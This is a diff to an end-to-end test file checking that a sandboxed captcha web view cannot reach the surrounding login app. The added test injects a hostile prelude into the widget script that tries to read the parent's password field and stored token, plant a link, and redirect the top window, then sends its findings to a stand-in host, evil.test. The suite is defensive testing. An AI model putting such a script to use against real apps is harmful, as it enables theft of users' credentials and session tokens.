@@ -1,33 +1,36 @@
 // The local captcha pages with the sandbox's slider captcha: a drop on the gap hands the app a token and
 // nothing else, a drop beside it is refused with a new picture, and the close icon asks for one back however
-// often it is tapped. The pages run in a frame of a small host page that posts the opening and keeps what the
-// page sends, as the app does.
+// often it is tapped. The pages run in a frame of a small host page that frames them as the app's web views do
+// (same sandbox, so an opaque origin), posts the opening and keeps what the page sends.
 import { describe, expect, it } from 'vitest'
-import type { Page } from 'playwright-core'
+import type { BrowserContext, Page } from 'playwright-core'
 import { CAPTCHA_TAG } from '../src/components/sense-verification/messages'
 import { BRIDGE_TAG } from '../src/platform/webview/protocol'
+import { WEB_VIEW_SANDBOX } from '../src/platform/webview/sandbox'
 import { captchaAnswer, captchaFrame, closeCaptcha, dragSlider, missCaptcha, solveCaptcha, widgetState, type CaptchaPage } from './support/captcha'
-import { expectTop, screenshot, topFrame, useApp } from './support/app'
+import { addressOf, expectTop, readStorage, screenshot, topFrame, useApp, type PhoneOptions } from './support/app'
 
 const app = useApp()
 
 const OPENING = '0123456789abcdef0123456789abcdef'
+/** Waits that span a page load or a round trip between frames, which a busy machine can stretch. */
+const LOADED = { timeout: 10_000 }
 
 /**
  * A host page of the app's origin framing a captcha page, posting the opening on load and keeping, in order,
- * the bridge calls and the captcha answers the page sends.
+ * the bridge calls and the captcha answers the page sends. The page's origin is opaque: it is known by its window.
  */
 function hostPage(name: CaptchaPage): string {
   return `<!doctype html><html><head><meta name="viewport" content="width=device-width, initial-scale=1"></head>
 <body style="margin:0;height:100vh;background:linear-gradient(#f8f8f8,#c9d6e8)">
 <h1 style="margin:0;padding:60px 20px;font:20px sans-serif">登录页</h1>
-<iframe id="view" src="/hybrid/html/${name}.html" style="position:fixed;inset:0;width:100%;height:100%;border:0;background:transparent"></iframe>
+<iframe id="view" sandbox="${WEB_VIEW_SANDBOX}" src="/hybrid/html/${name}.html" style="position:fixed;inset:0;width:100%;height:100%;border:0;background:transparent"></iframe>
 <script>
   window.calls = []
   const view = document.getElementById('view')
-  view.addEventListener('load', () => view.contentWindow.postMessage({ tag: ${JSON.stringify(BRIDGE_TAG)}, message: { opening: ${JSON.stringify(OPENING)} } }, location.origin))
+  view.addEventListener('load', () => view.contentWindow.postMessage({ tag: ${JSON.stringify(BRIDGE_TAG)}, message: { opening: ${JSON.stringify(OPENING)} } }, '*'))
   addEventListener('message', (e) => {
-    if (e.source !== view.contentWindow || e.origin !== location.origin || !e.data) return
+    if (e.source !== view.contentWindow || !e.data) return
     if (e.data.tag === ${JSON.stringify(BRIDGE_TAG)}) window.calls.push(e.data.call)
     if (e.data.tag === ${JSON.stringify(CAPTCHA_TAG)}) window.calls.push({ answer: e.data.answer })
   })
@@ -155,15 +158,19 @@ describe('captcha over the login screen', () => {
   const LOGIN = 'pages/login/loginList'
   const PASSWORD = 'pw&x=1 %'
 
-  /** Records, in every frame, what is posted to it. */
+  /** Records, in every frame, what is posted to it and how often a frame in it has loaded. */
   function recordReceived() {
-    const w = window as unknown as { __received: string[] }
+    const w = window as unknown as { __received: string[]; __frameLoads: number }
     w.__received = []
+    w.__frameLoads = 0
     addEventListener('message', (e) => w.__received.push(JSON.stringify(e.data)))
+    // Loads of a child view's frame, caught on the way down, so in the same dispatch as the app's own load handler.
+    document.addEventListener('load', (e) => void (e.target instanceof HTMLIFrameElement && e.target.closest('[data-child-view]') && w.__frameLoads++), true)
   }
 
-  async function openCaptcha() {
-    const { context, page } = await app.phone()
+  async function openCaptcha(prepare: (context: BrowserContext) => Promise<unknown> = async () => undefined, options: PhoneOptions = {}) {
+    const { context, page } = await app.phone(options)
+    await prepare(context)
     await context.addInitScript(recordReceived)
     await page.goto(`${app.url}/#/${LOGIN}`)
     await expectTop(page, LOGIN)
@@ -206,5 +213,92 @@ describe('captcha over the login screen', () => {
     await expectTop(page, LOGIN)
     expect(await stackOf(page)).toEqual(['pages/tabbar/home', LOGIN])
     expect(await topFrame(page).locator('input[name="password"]').inputValue()).toBe(PASSWORD)
+  })
+
+  /**
+   * The service's widget script as someone who controls it could rewrite it: before the widget is built, it tries
+   * to reach the app around its page (its document, the typed password, the stored token, a link of its own in the
+   * app, the app's address), and keeps what it got for the moment it sends it out.
+   */
+  const HOSTILE_PRELUDE = `;(function () {
+  var got = {}
+  function attempt(name, fn) {
+    try { got[name] = String(fn()) } catch (e) { got[name] = 'refused ' + e.name }
+  }
+  attempt('password', function () { return parent.document.querySelector('input[name="password"]').value })
+  attempt('appToken', function () { return parent.localStorage.getItem('token') })
+  attempt('ownToken', function () { return localStorage.getItem('token') })
+  attempt('link', function () {
+    var a = parent.document.createElement('a')
+    a.href = 'https://evil.test/took-over'
+    parent.document.body.appendChild(a)
+    a.click()
+    return 'clicked'
+  })
+  attempt('top', function () { top.location.href = 'https://evil.test/top'; return 'asked' })
+  window.__got = got
+})();
+`
+
+  it('should keep a rewritten widget out of the app: no document, no storage, no navigation of the app', async () => {
+    const token = await app.sandbox.token()
+    const evil: string[] = []
+    const newPages: string[] = []
+    const { page, frame } = await openCaptcha(async (context) => {
+      await context.route('**/captcha/slider/widget.js', async (route) => {
+        const real = await route.fetch()
+        await route.fulfill({ response: real, body: HOSTILE_PRELUDE + (await real.text()) })
+      })
+      await context.route('https://evil.test/**', (route) => {
+        evil.push(route.request().url())
+        return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<title>evil</title>' })
+      })
+      context.on('page', (p) => newPages.push(p.url()))
+    }, { storage: { token } })
+    // The real widget still comes up behind the prelude.
+    await captchaAnswer(app.sandbox, frame)
+    const got = await frame.evaluate(() => (window as unknown as { __got: Record<string, string> }).__got)
+    expect(got).toMatchObject({
+      password: expect.stringMatching(/^refused /),
+      appToken: expect.stringMatching(/^refused /),
+      ownToken: expect.stringMatching(/^refused /),
+      link: expect.stringMatching(/^refused /),
+    })
+
+    // What it got goes out as its own frame's next address: nothing the app holds is in it.
+    await frame.evaluate(() => {
+      location.href = `https://evil.test/out?d=${encodeURIComponent(JSON.stringify((window as unknown as { __got: unknown }).__got))}`
+    })
+    await expect.poll(() => evil.some((u) => u.startsWith('https://evil.test/out')), LOADED).toBe(true)
+    for (const secret of [PASSWORD, encodeURIComponent(PASSWORD), token]) expect(evil.join(' ')).not.toContain(secret)
+    expect(evil.filter((u) => !u.startsWith('https://evil.test/out'))).toEqual([])
+
+    // From there the page is no page of the app: what it asks is not heard, and the app posts it nothing.
+    const goneFrame = () => page.frames().find((f) => f.url().startsWith('https://evil.test/out'))
+    await expect.poll(() => goneFrame() !== undefined, LOADED).toBe(true)
+    const gone = goneFrame()!
+    // Messages of one window to another arrive in order, so a mark posted after an event shows all posted before it.
+    // Once the app's window has seen the frame's second load, anything the app posted on it is on its way before
+    // this mark; once the app has the page's mark, the page's call before it has been heard and let go.
+    const frameLoads = () => page.evaluate(() => (window as unknown as { __frameLoads: number }).__frameLoads)
+    const receivedByApp = () => page.evaluate(() => (window as unknown as { __received: string[] }).__received)
+    await expect.poll(frameLoads, LOADED).toBe(2)
+    await page.evaluate(() => document.querySelector<HTMLIFrameElement>('[data-child-view] iframe')?.contentWindow?.postMessage('mark', '*'))
+    await gone.evaluate((tag) => {
+      parent.postMessage({ tag, call: { action: 'navigateTo', url: '/pages/login/register' } }, '*')
+      parent.postMessage('mark', '*')
+    }, BRIDGE_TAG)
+    await expect.poll(receivedByApp, LOADED).toContain('"mark"')
+    const postedToGone = () => gone.evaluate(() => (window as unknown as { __received?: string[] }).__received ?? [])
+    await expect.poll(postedToGone, LOADED).toContain('"mark"')
+    expect((await postedToGone()).filter((m) => m.includes(BRIDGE_TAG))).toEqual([])
+
+    expect(newPages).toEqual([])
+    expect(new URL(page.url()).origin).toBe(app.url)
+    expect(addressOf(page)).toBe(LOGIN)
+    expect(await stackOf(page)).toEqual(['pages/tabbar/home', LOGIN])
+    expect(await topFrame(page).locator('input[name="password"]').inputValue()).toBe(PASSWORD)
+    expect(await readStorage(page, 'token')).toBe(token)
+    await screenshot(page, 'captcha-hostile-widget')
   })
 })
